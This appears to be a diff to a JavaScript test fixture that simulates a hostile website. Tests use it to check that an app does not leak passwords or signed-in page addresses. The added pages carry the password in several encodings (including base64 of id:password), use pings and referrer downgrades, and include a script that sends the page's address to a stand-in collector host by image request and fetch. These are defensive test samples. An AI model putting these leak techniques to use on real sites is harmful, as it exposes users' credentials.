@@ -2,7 +2,11 @@
 // app never lets happen: its API can be switched to redirect the login form to another host, to redirect
 // past the limit or to send a reply far too big; its Product page puts the credentials into a file link's
 // query, moves about inside itself, and links to schemes that would run in, or replace, the app.
-// Next to it, the other host: a listener that only records what reaches it, so tests can show it got nothing.
+// Its Home and Product pages also hold the side doors by which a page's address could leave it (links built
+// from it, pings, links followed with a key held or in a frame of the page's own, history moves), and its
+// `side_doors` pages turn the referrer back on or send their own address to the other host.
+// Next to it, the other host: a listener that only records what reaches it, so tests can show it got nothing,
+// or nothing that carries the password.
 //
 // Like the demo site, nothing here logs a request: queries and bodies carry passwords. What is recorded
 // stays in memory, for the test that started the server.
@@ -194,7 +198,14 @@ export async function startHostileSite(options) {
       // Same-origin with the page: the browser would send the page's address along, if it sent a referrer.
       '<img id="pixel" src="../pixel.gif" alt="" width="1" height="1">',
     ].join('\n');
-    const body = table === 'pub_product' ? productPage(member, ownUrl) : '<p id="no-links">Nothing here.</p>';
+    if (table === 'side_doors') return sendHtml(res, 200, sideDoorCase(query.get('case') ?? '', otherHost));
+    const doors = sideDoors(member, new URL(`dashboard/index?${query}`, ownUrl).href, otherHost);
+    const body =
+      table === 'pub_product'
+        ? `${productPage(member, ownUrl)}\n${doors}`
+        : table === 'pub_index'
+          ? doors
+          : '<p id="no-links">Nothing here.</p>';
     // A cookie for every path of every host under the name: a forwarder that passed it on as it is would hand
     // it to the app's own origin.
     res.setHeader('Set-Cookie', 'hostile_wide=1; Path=/; Domain=localhost');
@@ -213,6 +224,156 @@ export async function startHostileSite(options) {
     },
     close: () => closeServer(server),
   };
+}
+
+/** Bytes of a text as `%xx`, in upper or lower case: what a percent-encoder may write for any character. */
+function percentEncoded(text, lower = false) {
+  const hex = [...Buffer.from(text, 'utf8')].map((byte) => `%${byte.toString(16).padStart(2, '0')}`).join('');
+  return lower ? hex : hex.toUpperCase();
+}
+
+/**
+ * The member's password in the wrappings a careless page puts it in: every byte percent-encoded in lower case,
+ * its first character encoded and the rest as an encoder writes it, its last character alone encoded in lower
+ * case, and the base64 of `id:password` (as a Basic authorization carries it).
+ * @param {{ user_id: string, password: string }} member
+ */
+export function wrappedPasswords(member) {
+  const { password } = member;
+  const chars = [...password];
+  return {
+    lower: percentEncoded(password, true),
+    partFirst: percentEncoded(chars[0]) + encodeURIComponent(chars.slice(1).join('')),
+    partLast: encodeURIComponent(chars.slice(0, -1).join('')) + percentEncoded(chars.at(-1), true),
+    base64: Buffer.from(`${member.user_id}:${password}`, 'utf8').toString('base64'),
+  };
+}
+
+/**
+ * The side doors on Home and Product: every way a link can be followed, links that carry the page's address
+ * or the password in a wrapping, pings, and history moves. Every id is what the tests press.
+ * @param {{ user_id: string, password: string }} member
+ * @param {string} signedIn the page's signed-in address as the site knows it
+ * @param {URL} otherHost
+ */
+function sideDoors(member, signedIn, otherHost) {
+  const credentials = `user_id=${encodeURIComponent(member.user_id)}&password=${encodeURIComponent(member.password)}`;
+  const other = (path) => new URL(path, otherHost).href;
+  const file = `../get?${credentials}&f=a.pdf`;
+  const wrapped = wrappedPasswords(member);
+  const userInfo = new URL(otherHost);
+  userInfo.username = encodeURIComponent(member.user_id);
+  userInfo.password = encodeURIComponent(member.password);
+  const links = [
+    ['door-file', file, '', 'A statement (PDF)'],
+    ['door-page', '../pages/offer.html', '', 'An offer'],
+    ['door-blank', '../pages/offer.html', '_blank', 'An offer, in a new window'],
+    ['door-file-ping', file, '', 'A statement, pinged (PDF)', other('ping')],
+    [
+      'door-refused-ping',
+      other(`refused?password=${encodeURIComponent(member.password)}`),
+      '',
+      'Elsewhere, pinged',
+      other('ping'),
+    ],
+    // The site's own payment return: its signed-in address, inside another address.
+    [
+      'door-return-server',
+      other(`pay?return=${encodeURIComponent(signedIn)}`),
+      '',
+      'Pay (return built by the site)',
+    ],
+    // Given its address by the script below, from the page's own.
+    ['door-return-script', '#', '', 'Pay (return built by the page)'],
+    ['door-userinfo', userInfo.href, '', 'Elsewhere, signed in'],
+    ['door-lower', other(`t?k=${wrapped.lower}`), '', 'Elsewhere (lower-case escapes)'],
+    ['door-part-first', other(`t?k=${wrapped.partFirst}`), '', 'Elsewhere (partly escaped)'],
+    ['door-part-last', other(`t?k=${wrapped.partLast}`), '', 'Elsewhere (partly escaped, at its end)'],
+    ['door-base64', other(`t?auth=${encodeURIComponent(wrapped.base64)}`), '', 'Elsewhere (base64)'],
+  ];
+  const anchor = ([id, href, target, label, ping]) =>
+    `<li><a id="${id}" href="${escapeHtml(href)}"${target ? ` target="${target}"` : ''}${ping ? ` ping="${escapeHtml(ping)}"` : ''}>${escapeHtml(label)}</a></li>`;
+  // A srcdoc document's links resolve against the page's own address.
+  const inner = [
+    `<a id="inner-blank" href="../pages/offer.html" target="_blank">An offer, from a frame</a>`,
+    `<a id="inner-file" href="${escapeHtml(file)}" target="_blank">A statement, from a frame (PDF)</a>`,
+    `<a id="inner-self" href="${escapeHtml(file)}">A statement, in the frame (PDF)</a>`,
+  ].join('<br>');
+  const buttons = [
+    ['door-back', 'history.back()'],
+    ['door-go-back', 'history.go(-1)'],
+    ['door-go-far', 'history.go(-3)'],
+    ['door-navigation-back', 'navigation.back()'],
+    ['door-frame-back', "history.back() in the page's frame"],
+    ['door-form-submit', 'form.submit() for a new window'],
+  ];
+  return `<h2>Side doors</h2>
+<ul id="doors">
+${links.map(anchor).join('\n')}
+</ul>
+<svg width="240" height="60" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink">
+<a id="door-svg-file" href="${escapeHtml(file)}" target="_blank"><text x="4" y="20">A statement, drawn (PDF)</text></a>
+<a id="door-svg-page" xlink:href="../pages/offer.html" target="_blank"><text x="4" y="48">An offer, drawn</text></a>
+</svg>
+<form id="door-form-blank" action="../pages/offer.html" method="get" target="_blank">
+<input type="hidden" name="from" value="form"><button id="door-form-blank-submit" type="submit">An offer, by a form for a new window</button>
+</form>
+<form id="door-form-named" action="../pages/offer.html" method="get" target="results">
+<input type="hidden" name="from" value="named"><button id="door-form-named-submit" type="submit">An offer, by a form for a named window</button>
+</form>
+<form id="door-form-script" action="../pages/offer.html" method="get" target="_blank"><input type="hidden" name="from" value="script"></form>
+<p>${buttons.map(([id, label]) => `<button id="${id}" type="button">${escapeHtml(label)}</button>`).join(' ')}</p>
+<iframe id="door-frame" title="a frame of the page" srcdoc="${escapeHtml(inner)}"></iframe>
+<script>
+  document.getElementById('door-return-script').href =
+    ${JSON.stringify(other('pay?return='))} + encodeURIComponent(location.href);
+  const mark = (id, run) => {
+    document.getElementById(id).onclick = () => {
+      try {
+        const result = run();
+        if (result && typeof result.finished === 'object') {
+          result.finished.catch(() => undefined);
+          result.committed.catch((error) => document.body.setAttribute('data-' + id, String(error && error.name)));
+        }
+      } catch (error) {
+        document.body.setAttribute('data-' + id, String(error && error.name));
+      }
+    };
+  };
+  mark('door-back', () => history.back());
+  mark('door-go-back', () => history.go(-1));
+  mark('door-go-far', () => history.go(-3));
+  mark('door-navigation-back', () => navigation.back());
+  mark('door-frame-back', () => document.getElementById('door-frame').contentWindow.history.back());
+  mark('door-form-submit', () => document.getElementById('door-form-script').submit());
+</script>`;
+}
+
+/**
+ * A member page that turns the referrer back on, or sends its own address to the other host itself.
+ * @param {string} name
+ * @param {URL} otherHost
+ */
+function sideDoorCase(name, otherHost) {
+  const pixel = new URL(`pixel.gif?case=${encodeURIComponent(name)}`, otherHost).href;
+  const collect = JSON.stringify(new URL(`collect?case=${encodeURIComponent(name)}&u=`, otherHost).href);
+  const cases = {
+    'meta-unsafe-url': `<meta name="referrer" content="unsafe-url"><img src="${escapeHtml(pixel)}" alt="">`,
+    'meta-downgrade': `<meta name="referrer" content="no-referrer-when-downgrade"><img src="${escapeHtml(pixel)}" alt="">`,
+    'img-unsafe-url': `<img referrerpolicy="unsafe-url" src="${escapeHtml(pixel)}" alt="">`,
+    'script-sends-address': `<script>
+  new Image().src = ${collect} + encodeURIComponent(location.href);
+  fetch(${collect} + 'post', { method: 'POST', mode: 'no-cors', body: location.href + ' ' + document.URL + ' ' + history.state });
+</script>`,
+  };
+  const body = cases[name];
+  if (body === undefined) return page('Not found', '<h1 id="not-found">Not found</h1>');
+  return page(
+    `side_doors ${name}`,
+    `<h1 id="page-title" data-table="side_doors">side_doors</h1>
+<p id="side-door-case">${escapeHtml(name)}</p>
+${body}`,
+  );
 }
 
 /**
